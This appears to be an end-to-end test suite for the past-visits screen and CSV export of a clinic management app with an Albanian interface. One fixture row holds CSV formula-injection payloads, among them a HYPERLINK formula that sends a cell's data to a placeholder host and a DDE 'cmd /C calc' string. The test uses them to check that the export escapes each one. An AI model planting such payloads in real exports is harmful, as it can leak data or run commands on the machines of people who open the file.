// Past visits in the real program: pages, search, a reprint handed to the default handler that
// shows the same document as the first print, and the CSV export's bytes on disk.
process.env.TZ = 'Europe/Tirane';

import { test } from 'node:test';
import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import { By, Key } from 'selenium-webdriver';
import {
  WAIT_MS,
  answerDialog, databaseFile, findWindow, freshHome, invoke, runSync, saveScreenshot, settle, sleep, sqliteRows, waitForFile, waitInPage, withApp, withRecorder,
} from './harness.mjs';
import {
  DB, button, control, fieldMessage, openHubCard, press, resize, selectAll, setDate, switchToEnglish, tabTo, type, waitForHeading,
} from './patientScreens.mjs';
import { pad } from './scheduleScreens.mjs';

const APP_ENV = { TZ: 'Europe/Tirane' };
const TEXT = {
  hub: 'Sistemi i Menaxhimit të Klinikës',
  card: 'Vizita të Kaluara',
  title: 'Vizita të Kaluara',
  search: 'Kërko sipas emrit ose telefonit...',
  empty: 'Nuk ka vizita të regjistruara',
  loading: 'Duke u ngarkuar...',
  print: 'Printo',
};
const RECORDED = { name: 'Ëndrit Çela', phone: '+38344123456' };
const HEADER = '"Date & Time","Patient","Phone","Subjective","Objective","Assessment","Plan","Prescriptions"';

const FORMULA_ROW = {
  patient_name: '=HYPERLINK("http://x/?d="&B2,"Click")',
  subjective: "+cmd|' /C calc'!A0",
  objective: '\tTab',
  assessment: '@SUM(1+1)',
  plan: '-2+3',
  prescriptions: JSON.stringify([{ drug: '=1+2', dose: '400mg' }]),
};
/** The export's line of FORMULA_ROW after its "Date & Time" cell: each cell led by an apostrophe, the phone as stored. */
const FORMULA_LINE_END =
  `,"'=HYPERLINK(""http://x/?d=""&B2,""Click"")","+38349000023","'+cmd|' /C calc'!A0","'\tTab","'@SUM(1+1)","'-2+3","'=1+2 400mg"`;

/** 44 stored consultations, one every 17 hours from 1 January 2025 (UTC stamps, as SQLite writes them). */
function storedConsultations() {
  return Array.from({ length: 44 }, (_, index) => {
    const stamp = new Date(Date.UTC(2025, 0, 1, 0, 30) + index * 17 * 3_600_000).toISOString().replace('T', ' ').slice(0, 19);
    const row = {
      patient_name: `Pacienti ${pad(index + 1)}`,
      phone: `+383490000${pad(index + 1)}`,
      subjective: null,
      objective: null,
      assessment: null,
      plan: null,
      prescriptions: null,
      created_at: stamp,
    };
    if (index === 20)
      Object.assign(row, {
        patient_name: 'Besa Çollaku',
        subjective: 'Kollë, ethe',
        plan: 'He said "stop"\nrest',
        prescriptions: JSON.stringify([
          { drug: 'Ibuprofen', dose: '400mg', instructions: 'pas ngrënies' },
          { drug: 'Paracetamol', dose: '500mg', frequency: '3x', duration: '5 ditë' },
        ]),
      });
    if (index === 21) Object.assign(row, { assessment: 'Migrenë', prescriptions: '{not a list' });
    // Texts a spreadsheet would run as formulas.
    if (index === 22) Object.assign(row, FORMULA_ROW);
    return row;
  });
}

async function storeConsultations(driver, rows) {
  for (const row of rows) {
    const stored = await invoke(driver, 'plugin:sql|execute', {
      db: DB,
      query:
        'INSERT INTO encounters (patient_name, phone, subjective, objective, assessment, plan, prescriptions, created_at) ' +
        'VALUES ($1, $2, $3, $4, $5, $6, $7, $8)',
      values: [row.patient_name, row.phone, row.subjective, row.objective, row.assessment, row.plan, row.prescriptions, row.created_at],
    });
    assert.ok(stored.ok, JSON.stringify(stored));
  }
}

/** A stored UTC stamp as the local "dd/mm/yyyy HH:MM" of the export (this process runs in the program's zone). */
function localCell(stamp) {
  const date = new Date(`${stamp.replace(' ', 'T')}Z`);
  return `${pad(date.getDate())}/${pad(date.getMonth() + 1)}/${date.getFullYear()} ${pad(date.getHours())}:${pad(date.getMinutes())}`;
}

const localDay = (stamp) => {
  const date = new Date(`${stamp.replace(' ', 'T')}Z`);
  return `${date.getFullYear()}-${pad(date.getMonth() + 1)}-${pad(date.getDate())}`;
};

/** The CSV rows of the 44 stored consultations, newest first, as the export must write them. */
const STORED_CSV_ROWS = [
  '"31/01/2025 12:30","Pacienti 44","+38349000044","","","","",""',
  '"30/01/2025 19:30","Pacienti 43","+38349000043","","","","",""',
  '"30/01/2025 02:30","Pacienti 42","+38349000042","","","","",""',
  '"29/01/2025 09:30","Pacienti 41","+38349000041","","","","",""',
  '"28/01/2025 16:30","Pacienti 40","+38349000040","","","","",""',
  '"27/01/2025 23:30","Pacienti 39","+38349000039","","","","",""',
  '"27/01/2025 06:30","Pacienti 38","+38349000038","","","","",""',
  '"26/01/2025 13:30","Pacienti 37","+38349000037","","","","",""',
  '"25/01/2025 20:30","Pacienti 36","+38349000036","","","","",""',
  '"25/01/2025 03:30","Pacienti 35","+38349000035","","","","",""',
  '"24/01/2025 10:30","Pacienti 34","+38349000034","","","","",""',
  '"23/01/2025 17:30","Pacienti 33","+38349000033","","","","",""',
  '"23/01/2025 00:30","Pacienti 32","+38349000032","","","","",""',
  '"22/01/2025 07:30","Pacienti 31","+38349000031","","","","",""',
  '"21/01/2025 14:30","Pacienti 30","+38349000030","","","","",""',
  '"20/01/2025 21:30","Pacienti 29","+38349000029","","","","",""',
  '"20/01/2025 04:30","Pacienti 28","+38349000028","","","","",""',
  '"19/01/2025 11:30","Pacienti 27","+38349000027","","","","",""',
  '"18/01/2025 18:30","Pacienti 26","+38349000026","","","","",""',
  '"18/01/2025 01:30","Pacienti 25","+38349000025","","","","",""',
  '"17/01/2025 08:30","Pacienti 24","+38349000024","","","","",""',
  `"16/01/2025 15:30"${FORMULA_LINE_END}`,
  '"15/01/2025 22:30","Pacienti 22","+38349000022","","","Migrenë","",""',
  '"15/01/2025 05:30","Besa Çollaku","+38349000021","Kollë, ethe","","","He said ""stop""\nrest","Ibuprofen 400mg pas ngrënies; Paracetamol 500mg 3x 5 ditë"',
  '"14/01/2025 12:30","Pacienti 20","+38349000020","","","","",""',
  '"13/01/2025 19:30","Pacienti 19","+38349000019","","","","",""',
  '"13/01/2025 02:30","Pacienti 18","+38349000018","","","","",""',
  '"12/01/2025 09:30","Pacienti 17","+38349000017","","","","",""',
  '"11/01/2025 16:30","Pacienti 16","+38349000016","","","","",""',
  '"10/01/2025 23:30","Pacienti 15","+38349000015","","","","",""',
  '"10/01/2025 06:30","Pacienti 14","+38349000014","","","","",""',
  '"09/01/2025 13:30","Pacienti 13","+38349000013","","","","",""',
  '"08/01/2025 20:30","Pacienti 12","+38349000012","","","","",""',
  '"08/01/2025 03:30","Pacienti 11","+38349000011","","","","",""',
  '"07/01/2025 10:30","Pacienti 10","+38349000010","","","","",""',
  '"06/01/2025 17:30","Pacienti 09","+38349000009","","","","",""',
  '"06/01/2025 00:30","Pacienti 08","+38349000008","","","","",""',
  '"05/01/2025 07:30","Pacienti 07","+38349000007","","","","",""',
  '"04/01/2025 14:30","Pacienti 06","+38349000006","","","","",""',
  '"03/01/2025 21:30","Pacienti 05","+38349000005","","","","",""',
  '"03/01/2025 04:30","Pacienti 04","+38349000004","","","","",""',
  '"02/01/2025 11:30","Pacienti 03","+38349000003","","","","",""',
  '"01/01/2025 18:30","Pacienti 02","+38349000002","","","","",""',
  '"01/01/2025 01:30","Pacienti 01","+38349000001","","","","",""',
];
/** The rows of 15 to 20 January 2025 (local days). */
const RANGE_CSV_ROWS = STORED_CSV_ROWS.slice(15, 24);

const storedRows = (home) =>
  sqliteRows(databaseFile(home), 'SELECT patient_name, phone, subjective, objective, assessment, plan, prescriptions, created_at FROM encounters');

/**
 * Records an unlinked consultation on the encounter screen, prints it from the summary and
 * answers a copy of the print page the default handler was given.
 */
async function recordAndPrint(driver, home, recorder) {
  await openHubCard(driver, 'Vizitë e Re');
  await waitForHeading(driver, 'Vizitë e Re');
  await type(driver, 'Emri i Pacientit', RECORDED.name);
  await type(driver, 'Numri i Telefonit', RECORDED.phone);
  await driver.findElement(By.css('textarea[placeholder^="Ankesa kryesore"]')).sendKeys('Kollë e thatë, "e fortë"', Key.ENTER, 'prej 3 ditësh');
  await driver.findElement(By.css('textarea[placeholder^="Barnat e përshkruara"]')).sendKeys('Pushim');
  await type(driver, 'Bari', 'Ibuprofen');
  await type(driver, 'Doza', '400mg');
  await (await type(driver, 'Udhëzimi', 'pas ngrënies')).sendKeys(Key.ENTER);
  await waitInPage(driver, 'return document.querySelectorAll("[role=listitem]").length === 1', 'the listed prescription');
  await (await button(driver, 'Përfundo Vizitën')).click();
  await waitForHeading(driver, 'Përmbledhje e Vizitës');
  await (await button(driver, 'Printo')).click();
  const opened = await recorder.waitFor('visit-');
  const pageFile = decodeURI(opened.trim().split('\n')[0]).replace(/^file:\/\//, '');
  assert.equal(path.dirname(pageFile), home.env.TMPDIR);
  const copy = path.join(home.home, 'first-print.html');
  for (let tries = 0; tries < 600 && !(fs.existsSync(pageFile) && fs.statSync(pageFile).size > 0); tries++) await sleep(100);
  fs.copyFileSync(pageFile, copy);
  return { pageFile, copy, opened };
}

async function openPastVisits(driver) {
  if (await driver.executeScript('return !!document.querySelector("nav")')) await driver.findElement(By.xpath('//nav//button')).click();
  await waitForHeading(driver, TEXT.hub);
  await openHubCard(driver, TEXT.card);
  await waitForHeading(driver, TEXT.title);
}

/** Waits until the list shows `total` consultations, `shown` of them on the page, and nothing is loading. */
function waitForList(driver, total, shown) {
  return waitInPage(
    driver,
    `const [total, shown, loading] = arguments;
     return !document.querySelector('[role="progressbar"]') && !document.body.textContent.includes(loading) &&
            [...document.querySelectorAll('span')].some((s) => s.textContent === total + ' vizitë(a)') &&
            document.querySelectorAll('button[aria-expanded]').length === shown`,
    `${shown} of ${total} consultations listed`,
    WAIT_MS,
    total,
    shown,
    TEXT.loading,
  );
}

const pageText = (driver) => driver.executeScript('return [...document.querySelectorAll("span")].find((s) => /^Faqja /.test(s.textContent))?.textContent');
const pagerButton = (driver, label) => driver.findElement(By.xpath(`//button[@aria-label="${label}"]`));
/** The patient names of the listed entries: the first line of each header's text. */
const entryNames = (driver) =>
  driver.executeScript('return [...document.querySelectorAll("button[aria-expanded]")].map((b) => b.querySelector("span > span").textContent)');

/** Replaces the search text as a user would: select all, delete, type. */
async function search(driver, text) {
  const box = await driver.findElement(By.xpath(`//input[@placeholder="${TEXT.search}"]`));
  await box.sendKeys(Key.CONTROL, 'a', Key.NULL, Key.BACK_SPACE);
  if (text !== '') await box.sendKeys(text);
}

const dialogButton = (driver, name) => driver.findElement(By.xpath(`//*[@role="dialog"]//button[normalize-space(.)="${name}"]`));
const countLine = (count) => `${count} encounter${count === 1 ? '' : 's'} will be exported. Leave dates blank to export all.`;

async function openExportDialog(driver, count) {
  await driver.findElement(By.xpath('//button[normalize-space(.)="Export CSV"]')).click();
  await waitInPage(driver, 'return document.querySelector("[role=dialog]")?.textContent.includes(arguments[0])', 'the export count', WAIT_MS, countLine(count));
}

/** The text of the PDF that a print page embeds. */
function embeddedPdfText(pageFile, scratch) {
  const page = fs.readFileSync(pageFile, 'utf8');
  const base64 = /<embed src="data:application\/pdf;base64,([^"]+)"/.exec(page)?.[1];
  assert.ok(base64, `${pageFile} embeds no PDF`);
  const pdf = path.join(scratch, `${path.basename(pageFile)}-${Date.now()}.pdf`);
  fs.writeFileSync(pdf, Buffer.from(base64, 'base64'));
  const result = runSync('pdftotext', ['-layout', pdf, '-']);
  assert.equal(result.status, 0, result.stderr);
  return result.stdout;
}

test('pages, searches, reprints and exports the recorded consultations', async (t) => {
  const home = freshHome();
  const recorder = withRecorder(home);
  const downloads = path.join(home.home, 'downloads');
  fs.mkdirSync(downloads);
  await withApp(
    t,
    async ({ driver }) => {
      const firstPrint = await recordAndPrint(driver, home, recorder);
      await storeConsultations(driver, storedConsultations());
      const recorded = storedRows(home);
      assert.equal(recorded.length, 45);
      await openPastVisits(driver);

      // 45 consultations: pages of 20, 20 and 5.
      await waitForList(driver, 45, 20);
      assert.equal((await entryNames(driver))[0], RECORDED.name);
      assert.equal(await pageText(driver), 'Faqja 1 nga 3');
      await (await pagerButton(driver, 'Faqja 2 nga 3')).click();
      await waitForList(driver, 45, 20);
      assert.equal(await pageText(driver), 'Faqja 2 nga 3');
      await (await pagerButton(driver, 'Faqja 3 nga 3')).click();
      await waitForList(driver, 45, 5);
      assert.equal(await pageText(driver), 'Faqja 3 nga 3');
      assert.equal(await (await pagerButton(driver, 'Faqja 3 nga 3')).isEnabled(), false);

      // Part of a name, its ASCII letters in another case: the search returns to the first page.
      await search(driver, 'ollAKU');
      await waitInPage(driver, 'return document.querySelector("button[aria-expanded]")?.textContent.startsWith("Besa")', 'the search answer');
      await waitForList(driver, 1, 1);
      assert.deepEqual(await entryNames(driver), ['Besa Çollaku']);
      assert.equal(await pageText(driver), 'Faqja 1 nga 1');
      // By keyboard: from the search box, Tab reaches the export button, then the entry, which Enter opens.
      await driver.findElement(By.xpath(`//input[@placeholder="${TEXT.search}"]`)).click();
      await tabTo(driver, 'Export CSV', 3);
      await press(driver, Key.TAB);
      assert.equal(await driver.executeScript('return document.activeElement.getAttribute("aria-expanded")'), 'false');
      await press(driver, Key.ENTER);
      await waitInPage(driver, 'return document.body.textContent.includes("pas ngrënies")', 'the open entry');
      await settle(driver);
      await saveScreenshot(driver, 'past-visits-open-entry');

      // The reprint of the recorded consultation: the same page file, handed to the default
      // handler again, showing the same document as the first print.
      await search(driver, 'ndrit');
      await waitInPage(driver, 'return document.querySelector("button[aria-expanded]")?.textContent.startsWith(arguments[0])', 'the recorded consultation alone', WAIT_MS, RECORDED.name);
      await waitForList(driver, 1, 1);
      const firstText = embeddedPdfText(firstPrint.copy, home.home);
      await driver.findElement(By.xpath('//*[contains(@class, "fui-AccordionItem")]//button[not(@aria-expanded)]')).click();
      const opened = await recorder.waitFor(`${firstPrint.opened.trim()}\n${firstPrint.opened.trim()}`);
      assert.deepEqual(opened.trim().split('\n'), [firstPrint.opened.trim(), firstPrint.opened.trim()]);
      await waitInPage(driver, 'return !document.querySelector(".fui-AccordionItem .fui-Spinner")', 'the print button to return');
      const reprintText = embeddedPdfText(firstPrint.pageFile, home.home);
      // The summary prints the moment after saving, the reprint the stored second: a save
      // straddling a minute may differ by that minute and nothing else.
      const withoutTimes = (text) => text.replace(/\b\d{2}:\d{2}\b/g, 'HH:MM');
      assert.equal(withoutTimes(reprintText), withoutTimes(firstText));
      if (reprintText !== firstText) t.diagnostic('the first print and the reprint differ by their minute');
      assert.ok(reprintText.includes('Kollë e thatë'), reprintText);

      // Export everything, then a date range.
      await search(driver, '');
      await waitForList(driver, 45, 20);
      await openExportDialog(driver, 45);
      await settle(driver);
      await saveScreenshot(driver, 'past-visits-export-dialog');
      await (await dialogButton(driver, 'Download')).click();
      const all = await waitForFile(path.join(downloads, 'visits-all.csv'));
      assert.ok(all, 'visits-all.csv was not saved');
      const recordedStamp = recorded.find((row) => row.patient_name === RECORDED.name).created_at;
      const recordedRow =
        `"${localCell(recordedStamp)}","Ëndrit Çela","+38344123456","Kollë e thatë, ""e fortë""\nprej 3 ditësh","","","Pushim","Ibuprofen 400mg pas ngrënies"`;
      assert.equal(all.toString('utf8'), [HEADER, recordedRow, ...STORED_CSV_ROWS].join('\n'));
      assert.notEqual(all[0], 0xef, 'no byte-order mark');
      assert.notEqual(all.at(-1), 0x0a, 'no line feed after the last line');
      await waitInPage(driver, 'return !document.querySelector("[role=dialog]")', 'the dialog to close');

      const [from, to] = ['2025-01-15', '2025-01-20'];
      await openExportDialog(driver, 45);
      await setDate(driver, 'From date', from);
      await setDate(driver, 'To date', to);
      await waitInPage(driver, 'return document.querySelector("[role=dialog]").textContent.includes(arguments[0])', 'the range count', WAIT_MS, countLine(RANGE_CSV_ROWS.length));
      await (await dialogButton(driver, 'Download')).click();
      const range = await waitForFile(path.join(downloads, `visits-${from}_${to}.csv`));
      assert.equal(range?.toString('utf8'), [HEADER, ...RANGE_CSV_ROWS].join('\n'));
      await waitInPage(driver, 'return !document.querySelector("[role=dialog]")', 'the dialog to close');

      // The dates are kept while the screen lives; From after To keeps nothing.
      await openExportDialog(driver, RANGE_CSV_ROWS.length);
      await setDate(driver, 'From date', to);
      await setDate(driver, 'To date', from);
      await waitInPage(driver, 'return document.querySelector("[role=dialog]").textContent.includes(arguments[0])', 'no consultation', WAIT_MS, countLine(0));
      assert.equal(await (await dialogButton(driver, 'Download')).isEnabled(), false);
      await (await dialogButton(driver, 'Cancel')).click();

      await resize(driver, { width: 700, height: 600 });
      await saveScreenshot(driver, 'past-visits-700px');
    },
    { home, env: { ...APP_ENV, SANELO_TEST_DOWNLOAD_DIR: downloads } },
  );
});

test('a cancelled export saves nothing and closes the dialog', async (t) => {
  const home = freshHome();
  await withApp(
    t,
    async ({ driver, display }) => {
      await openPastVisits(driver);
      await waitInPage(driver, 'return document.body.textContent.includes(arguments[0])', 'the empty list', WAIT_MS, TEXT.empty);
      await storeConsultations(driver, storedConsultations().slice(0, 1));
      await openPastVisits(driver);
      await waitForList(driver, 1, 1);
      await openExportDialog(driver, 1);
      await (await dialogButton(driver, 'Download')).click();
      // The real save dialog shows that the export was handed out; the user cancels it.
      await answerDialog(display, await findWindow(display, 'Save File', WAIT_MS), 'Escape');
      await waitInPage(driver, 'return !document.querySelector("[role=dialog]")', 'the dialog to close');
      await sleep(1000);
      assert.equal(runSync('find', [home.home, '-name', 'visits-*']).stdout.trim(), '');
    },
    { home, env: APP_ENV },
  );
});

// The export dialog's dates by keyboard at 800 x 600 in both languages: empty fields show no
// date, digits typed alone land day first, a day that does not exist is refused under its
// field in the interface language and keeps Download disabled.
const DATE_TEXT = {
  sq: { hub: TEXT.hub, card: TEXT.card, placeholder: 'DD.MM.VVVV', noSuchDay: 'Kjo ditë nuk është në kalendar: kontrolloni ditën dhe muajin' },
  en: { hub: 'Clinic Management System', card: 'Past Visits', placeholder: 'DD.MM.YYYY', noSuchDay: 'This day is not in the calendar: check the day and the month' },
};

test('the export dialog takes its dates typed day first and refuses a day that does not exist, in both languages', async (t) => {
  await withApp(
    t,
    async ({ driver }) => {
      await openPastVisits(driver);
      await waitInPage(driver, 'return document.body.textContent.includes(arguments[0])', 'the empty list', WAIT_MS, TEXT.empty);
      const rows = storedConsultations();
      await storeConsultations(driver, rows);
      const inRange = rows.filter((row) => localDay(row.created_at) >= '2025-01-15' && localDay(row.created_at) <= '2025-01-20');
      await resize(driver, { width: 800, height: 600 });
      for (const [language, text] of Object.entries(DATE_TEXT)) {
        if (language === 'en') await switchToEnglish(driver);
        else await driver.findElement(By.xpath('//nav//button')).click();
        await waitForHeading(driver, text.hub);
        await tabTo(driver, text.card);
        await press(driver, Key.ENTER);
        await waitInPage(driver, 'return [...document.querySelectorAll("button")].some((b) => b.textContent === "Export CSV" && !b.disabled)', 'the export button');
        await tabTo(driver, 'Export CSV', 20);
        await press(driver, Key.ENTER);
        await waitInPage(driver, 'return document.querySelector("[role=dialog]")?.textContent.includes(arguments[0])', 'the export count', WAIT_MS, countLine(44));

        const from = await control(driver, 'From date');
        const to = await control(driver, 'To date');
        for (const field of [from, to]) {
          assert.deepEqual([await field.getAttribute('value'), await field.getAttribute('placeholder')], ['', text.placeholder]);
        }
        assert.ok(await driver.executeScript('return document.activeElement === arguments[0]', from), 'the focus starts on From');
        await settle(driver);
        await saveScreenshot(driver, `past-visits-export-empty-dates-${language}-800x600`);

        await press(driver, '15012025', Key.TAB, '20.01.2025');
        await waitInPage(driver, 'return document.querySelector("[role=dialog]").textContent.includes(arguments[0])', 'the range count', WAIT_MS, countLine(inRange.length));
        assert.equal(await from.getAttribute('value'), '15.01.2025');
        assert.equal(await (await dialogButton(driver, 'Download')).isEnabled(), true);

        await selectAll(driver);
        await press(driver, '31.02.2025', Key.TAB);
        assert.equal(await fieldMessage(driver, 'To date'), text.noSuchDay);
        assert.equal(await (await dialogButton(driver, 'Download')).isEnabled(), false);
        await settle(driver);
        await saveScreenshot(driver, `past-visits-export-unreadable-${language}-800x600`);
        await press(driver, Key.ESCAPE);
        await waitInPage(driver, 'return !document.querySelector("[role=dialog]")', 'the dialog to close');
      }
    },
    { env: APP_ENV },
  );
});
